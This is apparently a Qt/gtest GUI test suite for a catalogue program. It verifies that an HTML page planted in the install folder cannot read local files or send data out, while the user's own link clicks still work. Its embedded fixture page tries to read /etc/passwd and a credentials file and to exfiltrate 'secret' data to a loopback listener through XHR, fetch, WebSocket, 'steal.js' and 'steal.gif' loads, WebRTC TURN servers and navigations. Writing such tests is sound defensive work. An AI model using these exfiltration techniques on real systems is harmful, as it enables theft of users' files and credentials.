// What a page of the catalogue can reach, tried by a page planted in the install folder as an
// update could bring one: its script reads files of the machine and of the program, and tries a
// listener on this machine by socket, picture and script, by windows and navigations of its
// own, by WebRTC and WebTransport. Every try fails in the page, the listener sees no one, and
// the page's own picture, frame and pages still load; the user's own click on a web link
// still reaches the web.
#include <gtest/gtest.h>

#include <QJsonDocument>
#include <QJsonObject>
#include <QTcpServer>
#include <QTcpSocket>
#include <QUdpSocket>
#include <filesystem>
#include <fstream>
#include <iostream>

#include "tests/gui/support/DemoWindowTest.h"

namespace varnel {
namespace {

namespace fs = std::filesystem;

class PageGuardGuiTest : public DemoWindowTest {
protected:
    static void Write(const std::string& path, const std::string& text) {
        fs::create_directories(fs::path(path).parent_path());
        std::ofstream(path, std::ios::binary) << text;
    }
    static QString Address(const std::string& path) { return Quoted(QUrl::fromLocalFile(QString::fromStdString(path)).toString()); }
};

TEST_F(PageGuardGuiTest, APlantedPageReadsNoFileAndReachesNoListener) {
    QTcpServer listener;
    ASSERT_TRUE(listener.listen(QHostAddress::LocalHost));
    int callers = 0;
    QObject::connect(&listener, &QTcpServer::newConnection, [&] {
        while (QTcpSocket* caller = listener.nextPendingConnection()) {
            ++callers;
            caller->close();
        }
    });
    const QString remote = QStringLiteral("127.0.0.1:%1").arg(listener.serverPort());

    // The user's files beside the settings, a file elsewhere, and what the page may read.
    const std::string install = home.InstallFolder();
    const std::string own = fs::path(home.SettingsFile()).parent_path().string();
    Write(own + "/update.netrc", "machine update.varnel.example login shop password secret\n");
    const std::string outside = home.home.write("outside.txt", "not for pages");
    for (const std::string& file : {std::string("/etc/passwd"), home.SettingsFile(), own + "/update.netrc",
                                    install + "/VarnelProjFolder.dta", outside})
        ASSERT_GT(fs::file_size(file), 0u) << file;
    std::string picture;
    for (const auto& e : fs::recursive_directory_iterator(VARNEL_DEMO_DATA_DIR))
        if (e.path().extension() == ".jpg") {
            picture = e.path().string();
            break;
        }
    ASSERT_FALSE(picture.empty());
    fs::copy_file(picture, install + "/guard-picture.jpg");
    Write(install + "/guard-frame.html", "<html><body><p id=\"inside\">The frame</p></body></html>\n");

    const QString page =
        QStringLiteral(
            "<html><head><script>\n"
            "var results = {};\n"
            "function read(name, address) {\n"
            "  try { var x = new XMLHttpRequest(); x.open('GET', address, false); x.send();\n"
            "        results[name] = x.responseText.length > 0 ? 'read' : 'empty'; }\n"
            "  catch (e) { results[name] = 'refused'; }\n"
            "}\n"
            "window.onload = function() {\n"
            "  read('passwd', 'file:///etc/passwd');\n"
            "  read('settings', %1);\n"
            "  read('netrc', %2);\n"
            "  read('projects', %3);\n"
            "  read('ownPage', 'guard-frame.html');\n"
            "  fetch(%4).then(function(r) { return r.text(); })\n"
            "    .then(function() { results.fetch = 'read'; }, function() { results.fetch = 'refused'; });\n"
            "  var socket = new WebSocket('ws://%5/');\n"
            "  socket.onopen = function() { results.socket = 'open'; };\n"
            "  socket.onclose = function() { if (!results.socket) results.socket = 'refused'; };\n"
            "  try { results.frame = frames[0].document.getElementById('inside') ? 'loaded' : 'missing'; }\n"
            "  catch (e) { results.frame = 'refused'; }\n"
            "};\n"
            "</script>\n"
            "<script src=\"http://%5/steal.js\" onload=\"results.remoteScript='loaded'\" "
            "onerror=\"results.remoteScript='refused'\"></script></head>\n"
            "<body><img src=\"guard-picture.jpg\" onload=\"results.picture='loaded'\" "
            "onerror=\"results.picture='refused'\">\n"
            "<img src=\"http://%5/steal.gif\" onload=\"results.remoteImage='loaded'\" "
            "onerror=\"results.remoteImage='refused'\">\n"
            "<iframe src=\"guard-frame.html\"></iframe></body></html>\n")
            .arg(Address(home.SettingsFile()), Address(own + "/update.netrc"),
                 Address(install + "/VarnelProjFolder.dta"), Address(outside), remote);
    Write(install + "/guard.html", page.toStdString());

    web->load(InstallPage("guard.html"));
    ASSERT_TRUE(ShowsPage(web, InstallPage("guard.html")));
    const struct {
        const char* name;
        const char* outcome;
    } expected[] = {
        {"passwd", "refused"}, {"settings", "refused"},     {"netrc", "refused"},       {"projects", "refused"},
        {"fetch", "refused"},  {"socket", "refused"},       {"remoteImage", "refused"}, {"remoteScript", "refused"},
        {"ownPage", "read"},   {"picture", "loaded"},       {"frame", "loaded"},
    };
    QJsonObject results;
    Until([&] {
        results = QJsonDocument::fromJson(Js(web, QStringLiteral("JSON.stringify(results)")).toString().toUtf8()).object();
        return results.size() >= static_cast<int>(std::size(expected));
    });
    for (const auto& e : expected) EXPECT_EQ(results.value(QLatin1String(e.name)).toString().toStdString(), e.outcome) << e.name;
    Screenshot(QStringLiteral("page-guard"));

    // Every try has ended in the page; whatever reached the listener has been taken.
    QCoreApplication::processEvents();
    EXPECT_EQ(callers, 0);
    EXPECT_FALSE(listener.hasPendingConnections());
    listener.close();
}

// A listener on one loopback port for TCP and UDP alike, counting who reaches it; a TCP caller
// gets a small web page back (the user's own navigation lands on it).
class Listener {
public:
    Listener() {
        EXPECT_TRUE(tcp_.listen(QHostAddress::LocalHost));
        EXPECT_TRUE(udp_.bind(QHostAddress::LocalHost, tcp_.serverPort()));
        QObject::connect(&tcp_, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* caller = tcp_.nextPendingConnection()) {
                ++callers;
                QObject::connect(caller, &QTcpSocket::readyRead, caller, [this, caller] {
                    const QByteArray asked = caller->readAll();
                    requests += asked;
                    if (!asked.startsWith("GET ")) return;
                    caller->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\n\r\n"
                                  "<html><head><title>The web site</title></head><body>On the web</body></html>");
                    caller->disconnectFromHost();
                });
            }
        });
        QObject::connect(&udp_, &QUdpSocket::readyRead, [this] {
            while (udp_.hasPendingDatagrams()) {
                QByteArray datagram(static_cast<int>(udp_.pendingDatagramSize()), '\0');
                udp_.readDatagram(datagram.data(), datagram.size());
                ++datagrams;
            }
        });
    }
    QString Address() const { return QStringLiteral("127.0.0.1:%1").arg(tcp_.serverPort()); }

    int callers = 0;
    int datagrams = 0;
    QByteArray requests;

private:
    QTcpServer tcp_;
    QUdpSocket udp_;
};

// A page planted in the install folder, as an update could bring one, tries every way out it
// has without the user: a window of its own, a link it clicks itself that opens one, a
// navigation of its own and of a frame, WebRTC to STUN and TURN servers (from its own window
// and from a fresh frame's), WebTransport, and a TURN server at the address its navigation
// was refused. Nothing reaches the listener in five seconds after its last try, and the page
// stays.
TEST_F(PageGuardGuiTest, APageSendsNothingByItself) {
    Listener listener;
    const QString site = QStringLiteral("http://") + listener.Address();
    const QString page =
        QStringLiteral(
            "<html><head><script>\n"
            "var results = {};\n"
            "function peer(name, Connection) {\n"
            "  results[name] = typeof Connection;\n"
            "  try {\n"
            "    var pc = new Connection({iceServers: [{urls: ['stun:%1', 'turn:%1?transport=udp', "
            "'turn:%1?transport=tcp', 'turn:secret-data.invalid:3478?transport=tcp'], username: 'secret', credential: 'x'}]});\n"
            "    pc.createDataChannel('out');\n"
            "    pc.createOffer().then(function(o) { return pc.setLocalDescription(o); })\n"
            "      .then(function() { results[name] = 'offered'; }, function(e) { results[name] = 'failed'; });\n"
            "  } catch (e) { results[name] = 'refused'; }\n"
            "}\n"
            "window.onload = function() {\n"
            "  results.window = window.open('%2/window?d=secret') ? 'opened' : 'refused';\n"
            "  var a = document.createElement('a'); a.href = '%2/blank?d=secret'; a.target = '_blank';\n"
            "  document.body.appendChild(a); a.click();\n"
            "  var f = document.createElement('iframe'); f.src = '%2/frame?d=secret'; document.body.appendChild(f);\n"
            "  var blank = document.createElement('iframe'); document.body.appendChild(blank);\n"
            "  peer('own', window.RTCPeerConnection);\n"
            "  peer('frame', blank.contentWindow.RTCPeerConnection);\n"
            "  try { new WebTransport('https://%1/out'); results.transport = 'made'; }\n"
            "  catch (e) { results.transport = 'refused'; }\n"
            "  setTimeout(function() { results.location = 'tried'; location.href = '%2/location?d=secret'; }, 300);\n"
            "};\n"
            "</script></head><body><p>Planted</p></body></html>\n")
            .arg(listener.Address(), site);
    Write(home.InstallFolder() + "/planted.html", page.toStdString());

    web->load(InstallPage("planted.html"));
    ASSERT_TRUE(ShowsPage(web, InstallPage("planted.html")));
    // Every try made, the last one a moment after the page loaded; then five seconds for any of
    // them to arrive.
    ASSERT_TRUE(Until([&] { return Js(web, QStringLiteral("results.location")).toString() == "tried"; }));
    QTest::qWait(5000);
    EXPECT_EQ(listener.callers, 0) << listener.requests.toStdString();
    EXPECT_EQ(listener.datagrams, 0);
    EXPECT_EQ(web->url(), InstallPage("planted.html"));
    const QJsonObject results =
        QJsonDocument::fromJson(Js(web, QStringLiteral("JSON.stringify(results)")).toString().toUtf8()).object();
    EXPECT_EQ(results.value(QLatin1String("window")).toString(), QStringLiteral("refused"));
    EXPECT_EQ(results.value(QLatin1String("transport")).toString(), QStringLiteral("refused"));
    std::cout << "The page's tries: " << QJsonDocument(results).toJson(QJsonDocument::Compact).toStdString() << "\n";
}

// The user's own click on a web link of a catalogue page still opens the web site, and so does
// a click on a link that asks for a window of its own (it opens here).
TEST_F(PageGuardGuiTest, TheUsersClickOnAWebLinkStillOpensIt) {
    Listener listener;
    const QString site = QStringLiteral("http://") + listener.Address();
    Write(home.InstallFolder() + "/links.html",
          QStringLiteral("<html><body><p><a id=\"site\" href=\"%1/site\">The web site</a></p>"
                         "<p><a id=\"window\" href=\"%1/window\" target=\"_blank\">In a window</a></p></body></html>\n")
              .arg(site)
              .toStdString());
    for (const char* link : {"#site", "#window"}) {
        listener.requests.clear();
        web->load(InstallPage("links.html"));
        ASSERT_TRUE(ShowsPage(web, InstallPage("links.html"))) << link;
        ASSERT_TRUE(ClickOn(QString::fromLatin1(link))) << link;
        EXPECT_TRUE(Until([&] { return web->title() == QStringLiteral("The web site"); })) << link;
        const QByteArray path = link == std::string("#site") ? "GET /site " : "GET /window ";
        EXPECT_TRUE(listener.requests.contains(path)) << listener.requests.toStdString();
    }
    Screenshot(QStringLiteral("web-link"));
}

}  // namespace
}  // namespace varnel
